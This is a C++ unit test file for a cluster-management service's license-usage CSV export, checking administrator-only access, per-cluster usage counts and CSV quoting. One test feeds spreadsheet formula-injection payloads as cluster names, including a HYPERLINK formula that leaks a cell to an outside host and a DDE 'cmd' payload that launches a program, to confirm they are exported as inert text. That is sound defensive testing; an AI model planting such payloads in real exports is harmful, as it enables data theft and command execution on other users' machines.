/*
 * Tests ClusterHandlers::export_license_usage_csv, which answers one CSV row per cluster across
 * all tenants under a fixed header. The fixture helpers insert profiles, profile-to-cluster
 * assignments, workloads and units straight into the tables, linked by the ids each insert
 * returns. The tests check the administrator-only check, the usage counts and the quoting of
 * cluster names. SetUp marks alice an administrator, so bob is the ordinary user.
 */
#include <string>
#include <vector>

#include "corvane/handlers/cluster_handlers.hpp"
#include "jixshared/util/random.hpp"
#include "tests/db/handlers/cluster_handler_fixture.hpp"

namespace jix::testing {
namespace {

using corvane::ClusterHandlers;
using nlohmann::json;

constexpr const char* HEADER =
    "Cluster UUID,Cluster Name,Cluster Status,Version,Last Seen,Node Count,Workload Count,Unit Count,Profile Count\n";

class LicenseExportTest : public ClusterHandlerTest {
protected:
    void SetUp() override {
        ClusterHandlerTest::SetUp();
        tx().exec("UPDATE users SET is_admin=1 WHERE user_id=?", *alice.user_id);
    }

    // Returns the auto-increment id of the new profile, which assign and add_workload link to.
    std::uint64_t add_profile(const Project& project) {
        tx().exec("INSERT INTO profiles (project_id, profile_name, profile_uuid) VALUES (?, 'p', ?)",
                  project.project_id, random::uuid_v4());
        return tx().last_insert_id();
    }
    // Each call adds a separate assignment row, so the same profile can sit on one cluster twice
    // with different version tags.
    void assign(std::uint64_t profile_id, const std::string& cluster_uuid, std::uint64_t version_tag) {
        tx().exec(
            "INSERT INTO profiles2clusters (profile_id, cluster_id, version_tag, priority, cluster_scale, node_scale) "
            "VALUES (?, ?, ?, 0, 1, 1)",
            profile_id, cluster_id_of(cluster_uuid), version_tag);
    }
    std::uint64_t add_workload(const Project& project, std::uint64_t profile_id) {
        tx().exec(
            "INSERT INTO workloads (project_id, workload_name, workload_descr, workload_uuid, workload_type) VALUES "
            "(?, 'w', '', ?, 1)",
            project.project_id, random::uuid_v4());
        // The new workload is linked to one profile at once; link_workload adds more links.
        const auto id = tx().last_insert_id();
        link_workload(id, profile_id);
        return id;
    }
    void link_workload(std::uint64_t workload_id, std::uint64_t profile_id) {
        tx().exec("INSERT INTO workloads2profiles (workload_id, profile_id) VALUES (?, ?)", workload_id, profile_id);
    }
    std::uint64_t add_unit(const Project& project, std::initializer_list<std::uint64_t> workload_ids) {
        tx().exec(
            "INSERT INTO units (unit_uuid, type, unit_name, unit_descr, cluster_cnt, node_cnt, project_id, "
            "required_placement_tags, desired_placement_tags) VALUES (?, 1, 'u', '', 0, 0, ?, 0, 0)",
            random::uuid_v4(), project.project_id);
        const auto id = tx().last_insert_id();
        for (const auto workload_id : workload_ids)
            tx().exec("INSERT INTO units2workloads (unit_id, workload_id) VALUES (?, ?)", id, workload_id);
        return id;
    }
    // Calls the handler with an empty body and returns just the "csv" text.
    std::string export_csv(const Auth& caller) {
        return ClusterHandlers::export_license_usage_csv(tx(), caller, json::object()).at("csv").get<std::string>();
    }
};

TEST_F(LicenseExportTest, OnlyAdministratorsExport) {
    // With no clusters the export is only the header line.
    EXPECT_EQ(export_csv(alice), HEADER);
    EXPECT_EQ(error_of([&] { export_csv(bob); }), "Permission denied");
    const Auth gone = Auth::for_user(999999, "gone@example.com", acme.entity_id, home.project_id);
    // A user id with no user row is refused the same as a non-administrator.
    EXPECT_EQ(error_of([&] { export_csv(gone); }), "Permission denied");
}

TEST_F(LicenseExportTest, EveryClusterOfEveryTenantWithItsUsage) {
    // Only b-plain is created with the extra argument, and its row reports Node Count 2.
    const auto plain = create(alice, "b-plain", 2);
    const auto comma = create(bob, "a,b");
    const auto quote = create(alice, "c\"q");
    tx().exec("UPDATE clusters SET last_seen_tstamp=1700000000 WHERE cluster_id=?", cluster_id_of(plain));

    // Two profiles on the plain cluster (tags 1 and 4); one assigned twice (2, then 8) on the quoted one.
    const auto p1 = add_profile(home);
    const auto p2 = add_profile(home);
    // Tags 1 and 4 yield version 5 for plain, and foreign's 16 is left out. For quote, p1's tags 2
    // then 8 yield version 2.
    assign(p1, plain, 1);
    assign(p2, plain, 4);
    assign(p1, quote, 2);
    assign(p1, quote, 8);
    // A profile of another project assigned to the plain cluster does not count.
    const auto foreign = add_profile(lab);
    assign(foreign, plain, 16);
    add_workload(lab, foreign);
    // Shared workload and shared unit count once.
    const auto w1 = add_workload(home, p1);
    const auto w2 = add_workload(home, p2);
    // w1 now reaches plain through both p1 and p2, yet plain's row counts 2 workloads, w1 and w2.
    link_workload(w1, p2);
    add_unit(home, {w1, w2});
    add_unit(home, {w2});

    const auto row = [](const std::string& uuid, const std::string& name, const std::string& rest) {
        return uuid + "," + name + ",ACTIVE," + rest + "\n";
    };
    // Rows follow name order. A comma forces quoting, and an embedded quote is doubled inside
    // quotes. bob's cluster shows zeros, and only plain has a last-seen value.
    EXPECT_EQ(export_csv(alice), std::string(HEADER) + row(comma, "\"a,b\"", "0,0,0,0,0,0") +
                                     row(plain, "b-plain", "5,1700000000,2,2,2,2") +
                                     row(quote, "\"c\"\"q\"", "2,0,0,1,1,1"));
}

TEST_F(LicenseExportTest, NamesThatLookLikeFormulasAreExportedAsText) {
    // Tenants name their clusters; another tenant's administrator opens the export in a spreadsheet.
    const struct {
        std::string name;
        std::string cell;
    } cases[] = {
        {"=HYPERLINK(\"http://x.test/?\"&A1,\"open\")", "\"'=HYPERLINK(\"\"http://x.test/?\"\"&A1,\"\"open\"\")\""},
        {"+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
        {"-2+3", "'-2+3"},
        {"@SUM(A1:A2)", "'@SUM(A1:A2)"},
        {"\t=1", "'\t=1"},
        {"\r=1", "\"'\r=1\""},
        {"edge=1-2", "edge=1-2"},
    };
    std::vector<std::string> uuids;
    // bob's clusters appear in alice's export, since administrators see every tenant.
    for (const auto& c : cases) uuids.push_back(create(bob, c.name));
    const auto csv = export_csv(alice);
    for (std::size_t i = 0; i < uuids.size(); ++i) {
        SCOPED_TRACE(cases[i].name);
        // Each name must appear as its expected cell inside a whole row, between its UUID and the
        // status.
        EXPECT_NE(csv.find("\n" + uuids[i] + "," + cases[i].cell + ",ACTIVE,0,0,0,0,0,0\n"), std::string::npos) << csv;
    }
}

}  // namespace
}  // namespace jix::testing
